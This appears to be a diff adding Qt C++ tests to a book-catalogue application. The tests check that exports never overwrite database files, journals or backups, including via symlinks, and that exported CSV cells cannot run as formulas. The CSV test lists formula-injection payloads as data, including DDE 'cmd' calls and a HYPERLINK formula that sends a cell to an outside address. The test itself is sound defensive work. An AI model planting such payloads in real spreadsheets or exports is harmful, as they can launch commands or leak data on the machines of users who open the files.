@@ -9,12 +9,16 @@
 #include "wenjianduihua.h"
 
 #include <QAbstractItemModel>
+#include <QAction>
+#include <QCryptographicHash>
 #include <QDir>
+#include <QDirIterator>
 #include <QFile>
 #include <QGridLayout>
 #include <QHash>
 #include <QInputDialog>
 #include <QLabel>
+#include <QPrintDialog>
 #include <QPrintPreviewDialog>
 #include <QPrintPreviewWidget>
 #include <QPrinter>
@@ -51,13 +55,12 @@ QString jiaDaKai(QWidget*, const QString&, const QString&, const QString&)
 {
     return daAn.isEmpty() ? QString() : daAn.takeFirst();
 }
-// Prints what the preview would show straight to a PDF file, as its PDF choice does.
-bool jiaYuLan(QWidget*, QPrinter* p, const std::function<void(QPrinter*)>& hua)
+// Prints what the preview would show to the PDF file `pdfLu`, as its PDF action does:
+// through the program's save dialog and its rules.
+bool jiaYuLan(QWidget* fu, QPrinter* p, const std::function<void(QPrinter*)>& hua)
 {
-    p->setOutputFormat(QPrinter::PdfFormat);
-    p->setOutputFileName(pdfLu);
-    hua(p);
-    return true;
+    daAn.prepend(pdfLu);
+    return !beifen::daYinDaoPdf(fu, p, hua).isEmpty();
 }
 
 struct JiaDuiHua {
@@ -172,6 +175,68 @@ QAbstractButton* beiFengAnNiu(MainWindow& w, const QString& t)
 {
     w.qpb_BeiFeng->click();
     return anNiu(w.qgb_GongNengMianBan, t);
+}
+
+const QString DAO_CHU_KU = QStringLiteral("导出数据库\n（多备份哈！）");
+const QString PDF_DONG_ZUO = QStringLiteral("打印到PDF文件…");
+
+// Runs one output of the backup panel to the file name `lu`, as the save dialog returns it:
+// the database export, the table export (xlsx or csv by the name), or the table or the
+// labels printed through the real preview and its PDF action. False when the preview had
+// no such action.
+bool shuChu(MainWindow& w, const QString& shuChuMing, const QString& lu)
+{
+    const bool daYin = shuChuMing == QLatin1String("pdf") || shuChuMing == QLatin1String("labels");
+    const QString anNiuWenBen = shuChuMing == QLatin1String("database") ? DAO_CHU_KU
+                                : shuChuMing == QLatin1String("pdf")    ? DA_YIN
+                                : shuChuMing == QLatin1String("labels") ? BIAO_QIAN
+                                                                        : DAO_CHU;
+    QAbstractButton* b = beiFengAnNiu(w, anNiuWenBen);
+    if (!b)
+        return false;
+    daAn = QStringList{lu};
+    beifen::yuLanDaYin = beifen::zhenYuLanDaYin;
+    bool youDongZuo = !daYin;
+    DaFu<QInputDialog> biaoQian([](QInputDialog* d) { d->accept(); });
+    DaFu<QPrintPreviewDialog> yuLan([&](QPrintPreviewDialog* d) {
+        for (QAction* a : d->findChildren<QAction*>())
+            if (a->text() == PDF_DONG_ZUO && a->isVisible()) {
+                youDongZuo = true;
+                a->trigger();
+                break;
+            }
+        if (d->isVisible())
+            d->reject();
+    });
+    b->click();
+    beifen::yuLanDaYin = jiaYuLan;
+    return youDongZuo;
+}
+
+QString houZhui(const QString& shuChuMing)
+{
+    if (shuChuMing == QLatin1String("database"))
+        return QStringLiteral(".dat");
+    if (shuChuMing == QLatin1String("csv"))
+        return QStringLiteral(".csv");
+    if (shuChuMing == QLatin1String("xlsx"))
+        return QStringLiteral(".xlsx");
+    return QStringLiteral(".pdf");
+}
+
+// Every file below `gen` (hidden ones and links too) with a hash of its bytes.
+QMap<QString, QByteArray> quanBuWenJian(const QString& gen)
+{
+    QMap<QString, QByteArray> m;
+    QDirIterator it(gen, QDir::Files | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
+                    QDirIterator::Subdirectories);
+    while (it.hasNext()) {
+        const QString lu = it.next();
+        m.insert(lu, QFileInfo(lu).isSymLink()
+                         ? QByteArray("link to ") + QFile::encodeName(QFileInfo(lu).symLinkTarget())
+                         : QCryptographicHash::hash(duWenJian(lu), QCryptographicHash::Sha256));
+    }
+    return m;
 }
 
 // Rows of the preview: line number and problem text of every row.
@@ -329,6 +394,12 @@ private slots:
     void printedListPages();
     void labelBarcodesScanToIds();
     void realPreviewShowsPages();
+    void outputsNeverReplaceDatabaseFiles_data();
+    void outputsNeverReplaceDatabaseFiles();
+    void appendedSuffixAsksBeforeReplacing_data();
+    void appendedSuffixAsksBeforeReplacing();
+    void previewPrintsToFilesOnlyThroughTheProgram();
+    void csvCellsAreNoFormulas();
 };
 
 void tst_lists::csvRoundTrip()
@@ -783,6 +854,275 @@ void tst_lists::realPreviewShowsPages()
     QVERIFY(fu.daFuLe);
     QCOMPARE(biaoTi, QStringLiteral("打印预览"));
     QVERIFY2(ye >= 3, qPrintable(QString::number(ye)));  // 100 rows do not fit on two pages
+}
+
+void tst_lists::outputsNeverReplaceDatabaseFiles_data()
+{
+    QTest::addColumn<QString>("shuChuMing");
+    for (const char* m : {"database", "xlsx", "csv", "pdf", "labels"})
+        QTest::newRow(m) << QString::fromLatin1(m);
+}
+
+void tst_lists::outputsNeverReplaceDatabaseFiles()
+{
+    QFETCH(QString, shuChuMing);
+    JiaYuan jia;
+    TiShi tishi;
+    JiaDuiHua jd;
+    auto w = dengLuHou();
+    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
+    lieChuShu(*w);
+
+    // {H} home, {D} documents, {B} the dated-backup folder, {N} the live file's name, {S} the
+    // suffix of this output. Links: {H}/L{S} to the live file, {H}/F to {D}, {H}/J{S} to a
+    // journal not there yet, {H}/R{S} to the safety copy of a reset, {H}/BF to {B}.
+    const QString S = houZhui(shuChuMing);
+    const QString N = QStringLiteral("墨舟-ink-skiff-数据库文件.dat");
+    const QString D = jia.wenDang(), H = jia.lu(), B = D + QStringLiteral("/墨舟-ink-skiff-备份");
+    QVERIFY(QDir().mkpath(B));
+    QVERIFY(xieWenJian(D + QStringLiteral("/墨舟-ink-skiff-数据库文件-导入前.dat"), "safety copy of an import"));
+    QVERIFY(xieWenJian(D + QStringLiteral("/墨舟-ink-skiff-数据库文件-重置前.dat"), "safety copy of a reset"));
+    QVERIFY(xieWenJian(B + QStringLiteral("/墨舟-ink-skiff-2024-01-01-000000.dat"), "a dated backup"));
+    QVERIFY(QFile::link(D + QLatin1Char('/') + N, H + QStringLiteral("/L") + S));
+    QVERIFY(QFile::link(D, H + QStringLiteral("/F")));
+    QVERIFY(QFile::link(D + QLatin1Char('/') + N + QStringLiteral("-journal"), H + QStringLiteral("/J") + S));
+    QVERIFY(QFile::link(D + QStringLiteral("/墨舟-ink-skiff-数据库文件-重置前.dat"), H + QStringLiteral("/R") + S));
+    QVERIFY(QFile::link(B, H + QStringLiteral("/BF")));
+
+    const QString RI_ZHI = QStringLiteral("】：这是数据库文件的日志，数据库要靠它保持完整。请另选文件名。");
+    const QString FU_BEN = QStringLiteral("】：这是导入或重置前保留的数据库安全副本。请另选文件名。");
+    const QString BEI_FEN = QStringLiteral("】：自动备份文件夹只存放自动备份。请另选文件夹。");
+    struct XieFa {
+        const char* ming;
+        QString lu;
+        QString qian, hou;  // the refusal: text before and after the path ("" and "" for the live file)
+    };
+    QVector<XieFa> xieFa{
+        {"link to the live file", H + QStringLiteral("/L") + S, {}, {}},
+        {"link to a journal not there yet", H + QStringLiteral("/J") + S, QStringLiteral("无法替换【"), RI_ZHI},
+        {"link to the safety copy of a reset", H + QStringLiteral("/R") + S, QStringLiteral("无法替换【"), FU_BEN},
+        {"new name in the backup folder", B + QStringLiteral("/x") + S, QStringLiteral("无法保存到【"), BEI_FEN},
+        {"backup folder through a link", H + QStringLiteral("/BF/y") + S, QStringLiteral("无法保存到【"), BEI_FEN},
+    };
+    // A CSV file is chosen by its suffix; names without it are spreadsheets, tried as xlsx.
+    if (shuChuMing != QLatin1String("csv")) {
+        xieFa += QVector<XieFa>{
+            {"live file", D + QLatin1Char('/') + N, {}, {}},
+            {"dot-dot", D + QStringLiteral("/../Documents/") + N, {}, {}},
+            {"doubled slash and dot", D + QStringLiteral("//./") + N, {}, {}},
+            {"linked folder", H + QStringLiteral("/F/") + N, {}, {}},
+            {"journal", D + QLatin1Char('/') + N + QStringLiteral("-journal"), QStringLiteral("无法替换【"), RI_ZHI},
+            {"WAL in a linked folder", H + QStringLiteral("/F/") + N + QStringLiteral("-wal"),
+             QStringLiteral("无法替换【"), RI_ZHI},
+            {"safety copy of an import", D + QStringLiteral("/墨舟-ink-skiff-数据库文件-导入前.dat"),
+             QStringLiteral("无法替换【"), FU_BEN},
+            {"its journal", D + QStringLiteral("/墨舟-ink-skiff-数据库文件-导入前.dat-journal"),
+             QStringLiteral("无法替换【"), FU_BEN},
+            {"a dated backup", B + QStringLiteral("/墨舟-ink-skiff-2024-01-01-000000.dat"),
+             QStringLiteral("无法保存到【"), BEI_FEN},
+        };
+    }
+    // Only the database export turns this name into the live file.
+    if (shuChuMing == QLatin1String("database"))
+        xieFa.append({"live file without suffix", D + QStringLiteral("/墨舟-ink-skiff-数据库文件"), {}, {}});
+
+    const QMap<QString, QByteArray> qian = quanBuWenJian(H);
+    QVERIFY(!qian.isEmpty());
+    for (const XieFa& x : xieFa) {
+        const QByteArray ming = x.ming;
+        tishi.qingKong();
+        tishi.daFu(QStringLiteral("取消"));  // declines a confirmation that must not come
+        QVERIFY2(shuChu(*w, shuChuMing, x.lu), ming.constData());
+        QVERIFY2(tishi.daiDaFu(), ming.constData());
+        QVERIFY2(tishi.jiLu.size() == 1, (ming + ": " + tishi.wenBen().join(QLatin1Char('|')).toUtf8()).constData());
+        const QString wen = tishi.jiLu[0].wenBen;
+        if (x.qian.isEmpty()) {
+            QVERIFY2(wen == QStringLiteral("无法替换数据库文件本身。"), (ming + ": " + wen.toUtf8()).constData());
+        } else {
+            // The path shown is the one chosen or the one with the suffix added.
+            const bool hao = wen == x.qian + x.lu + x.hou || wen == x.qian + x.lu + S + x.hou;
+            QVERIFY2(hao, (ming + ": " + wen.toUtf8()).constData());
+        }
+        QVERIFY2(quanBuWenJian(H) == qian, ming.constData());
+    }
+    tishi.qingKong();
+}
+
+void tst_lists::appendedSuffixAsksBeforeReplacing_data()
+{
+    QTest::addColumn<QString>("shuChuMing");
+    for (const char* m : {"database", "xlsx", "pdf", "labels"})
+        QTest::newRow(m) << QString::fromLatin1(m);
+}
+
+void tst_lists::appendedSuffixAsksBeforeReplacing()
+{
+    QFETCH(QString, shuChuMing);
+    JiaYuan jia;
+    TiShi tishi;
+    JiaDuiHua jd;
+    auto w = dengLuHou();
+    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
+    lieChuShu(*w);
+    const QString xuan = jia.lu() + QStringLiteral("/report");
+    const QString mu = xuan + houZhui(shuChuMing);
+    QVERIFY(xieWenJian(mu, "an older report"));
+    const QMap<QString, QByteArray> qian = quanBuWenJian(jia.lu());
+    const QString wen = QStringLiteral("文件【") + mu + QStringLiteral("】已存在，要替换它吗？");
+
+    // "取消" keeps the old file.
+    tishi.qingKong();
+    tishi.daFu(QStringLiteral("取消"));
+    QVERIFY(shuChu(*w, shuChuMing, xuan));
+    QVERIFY(!tishi.daiDaFu());
+    QCOMPARE(tishi.wenBen(), QStringList{wen});
+    QCOMPARE(tishi.jiLu[0].anNiu, (QStringList{QStringLiteral("确定"), QStringLiteral("取消")}));
+    QCOMPARE(quanBuWenJian(jia.lu()), qian);
+
+    // "确定" replaces it; asked once: then only the export's own confirmation and the outcome.
+    tishi.qingKong();
+    tishi.daFu(QStringLiteral("确定"));
+    if (shuChuMing == QLatin1String("database"))
+        tishi.daFu(QStringLiteral("确定"));
+    QVERIFY(shuChu(*w, shuChuMing, xuan));
+    QVERIFY(!tishi.daiDaFu());
+    QStringList qiWang{wen};
+    if (shuChuMing == QLatin1String("database"))
+        qiWang << QStringLiteral("确定导出:【") + mu + QStringLiteral("】吗？") << QStringLiteral("导出成功。");
+    else if (shuChuMing == QLatin1String("xlsx"))
+        qiWang << QStringLiteral("导出成功：【") + mu + QStringLiteral("】");
+    else
+        qiWang << QStringLiteral("已打印到PDF文件：【") + mu + QStringLiteral("】");
+    QCOMPARE(tishi.wenBen(), qiWang);
+    const QByteArray tou = shuChuMing == QLatin1String("database") ? QByteArray("SQLite format 3")
+                           : shuChuMing == QLatin1String("xlsx")   ? QByteArray("PK")
+                                                                   : QByteArray("%PDF");
+    const QByteArray nei = duWenJian(mu);
+    QVERIFY2(nei.startsWith(tou), nei.left(20).constData());
+    // Nothing but the target changed (and the list of export folders); no temporary file is left.
+    QMap<QString, QByteArray> hou = quanBuWenJian(jia.lu());
+    hou.remove(jia.lu() + QStringLiteral("/.config/ink-skiff/export-folders"));
+    QCOMPARE(hou.keys(), qian.keys());
+}
+
+void tst_lists::previewPrintsToFilesOnlyThroughTheProgram()
+{
+    JiaYuan jia;
+    TiShi tishi;
+    JiaDuiHua jd;
+    beifen::yuLanDaYin = beifen::zhenYuLanDaYin;
+    auto w = dengLuHou();
+    QVERIFY(tianShu({1, "书", "", "", "", "", "", "", "未借", "", ""}));
+    lieChuShu(*w);
+    const QString qtDaYin = QCoreApplication::translate("QPrintPreviewDialog", "Print");
+    QStringList kanJian;               // visible actions of the preview
+    bool youWenJianXuanXiang = false;  // a print dialog offered printing to a file
+    int daYinDuiHua = 0;
+    DaFu<QPrintPreviewDialog> yuLan([&](QPrintPreviewDialog* d) {
+        DaFu<QPrintDialog> jian([&](QPrintDialog* p) {
+            ++daYinDuiHua;
+            youWenJianXuanXiang = youWenJianXuanXiang || p->testOption(QAbstractPrintDialog::PrintToFile);
+            p->reject();
+        });
+        const QList<QAction*> dongZuo = d->findChildren<QAction*>();
+        for (QAction* a : dongZuo)
+            if (a->isVisible() && !a->text().isEmpty())
+                kanJian << a->text();
+        // Every action that prints, the toolkit's hidden one included, as a shortcut could.
+        tishi.qingKong();
+        for (QAction* a : dongZuo)
+            if (a->text() == qtDaYin || a->text() == QStringLiteral("打印…"))
+                a->trigger();
+        if (d->isVisible())
+            d->reject();
+    });
+    const QMap<QString, QByteArray> qian = quanBuWenJian(jia.lu());
+    beiFengAnNiu(*w, DA_YIN)->click();
+    QVERIFY(yuLan.daFuLe);
+    QVERIFY2(!kanJian.contains(qtDaYin), qPrintable(kanJian.join(QLatin1Char('|'))));
+    QVERIFY2(kanJian.contains(PDF_DONG_ZUO), qPrintable(kanJian.join(QLatin1Char('|'))));
+    QVERIFY(!youWenJianXuanXiang);
+    // Without a printer the print action says where a PDF file comes from instead.
+    if (daYinDuiHua == 0)
+        QCOMPARE(tishi.wenBen(),
+                 QStringList{QStringLiteral("没有找到打印机。要保存为PDF文件，请用“打印到PDF文件…”。")});
+    QCOMPARE(quanBuWenJian(jia.lu()), qian);
+}
+
+void tst_lists::csvCellsAreNoFormulas()
+{
+    struct Ge {
+        const char* ming;
+        int lie;  // column of the book table
+        const char* zhi;
+        const char* csvZhi;  // the field in the CSV file, unquoted
+        bool shuZi;          // a number in the workbook (its column holds numbers only)
+    };
+    const Ge ge[] = {
+        {"equals", 1, "=1+1", "'=1+1", false},
+        {"plus", 1, "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", false},
+        {"minus before a command", 2, "-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", false},
+        {"at", 10, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0", false},
+        {"tab", 1, "\t=1+1", "'\t=1+1", false},
+        {"carriage return", 1, "\r=HYPERLINK(\"http://x\")", "'\r=HYPERLINK(\"\"http://x\"\")", false},
+        {"quotes", 10, "=HYPERLINK(\"http://x?\"&A1)", "'=HYPERLINK(\"\"http://x?\"\"&A1)", false},
+        // Plain numbers are no formulas: kept as they are, in a price column and among texts.
+        {"negative price", 5, "-1.5", "-1.5", true},
+        {"negative number as a remark", 10, "-5", "-5", false},
+        {"minus before a leading zero", 4, "-012", "'-012", false},
+        {"equals later in the text", 1, "a=1+1", "a=1+1", false},
+        {"blank before equals", 1, " =1+1", " =1+1", false},
+    };
+    JiaYuan jia;
+    TiShi tishi;
+    JiaDuiHua jd;
+    auto w = dengLuHou();
+    QVector<QVariantList> shu;
+    for (int i = 0; i < int(sizeof(ge) / sizeof(ge[0])); ++i) {
+        QVariantList s{i + 1, QStringLiteral("书%1").arg(i + 1), "", "", "", "", "", "", "未借", "", ""};
+        s[ge[i].lie] = QString::fromUtf8(ge[i].zhi);
+        QVERIFY(tianShu(s));
+        shu << s;
+    }
+    lieChuShu(*w);
+    const QString csv = jia.lu() + QStringLiteral("/t.csv");
+    const QString xlsx = jia.lu() + QStringLiteral("/t.xlsx");
+    tishi.qingKong();
+    daAn = QStringList{csv};
+    beiFengAnNiu(*w, DAO_CHU)->click();
+    daAn = QStringList{xlsx};
+    beiFengAnNiu(*w, DAO_CHU)->click();
+    QCOMPARE(tishi.wenBen(), (QStringList{QStringLiteral("导出成功：【") + csv + QStringLiteral("】"),
+                                          QStringLiteral("导出成功：【") + xlsx + QStringLiteral("】")}));
+
+    // Each data line: every field quoted, the one under test in its column.
+    QByteArray qiWang;
+    for (int i = 0; i < shu.size(); ++i) {
+        QStringList ziDuan;
+        for (const QVariant& v : shu[i])
+            ziDuan << QLatin1Char('"') + v.toString() + QLatin1Char('"');
+        ziDuan[ge[i].lie] = QLatin1Char('"') + QString::fromUtf8(ge[i].csvZhi) + QLatin1Char('"');
+        qiWang += ziDuan.join(QLatin1Char(',')).toUtf8() + "\r\n";
+    }
+    const QByteArray nei = duWenJian(csv);
+    const QByteArray shuJuHang = nei.mid(nei.indexOf("\r\n") + 2);
+    for (int i = 0; i < shu.size(); ++i) {
+        const QByteArray yao = qiWang.split('\n').value(i), shi = shuJuHang.split('\n').value(i);
+        QVERIFY2(shi == yao, (QByteArray(ge[i].ming) + ": " + shi).constData());
+    }
+    QCOMPARE(shuJuHang, qiWang);
+
+    // The workbook keeps texts as texts (no formula, no added quote) and numbers as numbers.
+    const Xlsx x = duXlsx(xlsx);
+    for (int i = 0; i < shu.size(); ++i) {
+        const XlsxGe g = x.ge.value(geMing(i + 1, ge[i].lie));
+        QVERIFY2(QString(g.wenBen).replace(QStringLiteral("_x000D_"), QStringLiteral("\r"))
+                     == QString::fromUtf8(ge[i].zhi),
+                 (QByteArray(ge[i].ming) + ": " + g.wenBen.toUtf8()).constData());
+        QVERIFY2(g.shuZi == ge[i].shuZi, ge[i].ming);
+    }
+    QVERIFY(!yunXing(QStringLiteral("unzip"), {QStringLiteral("-p"), xlsx, QStringLiteral("xl/worksheets/sheet1.xml")})
+                 .contains(QStringLiteral("<f>")));
 }
 
 QTEST_MAIN(tst_lists)
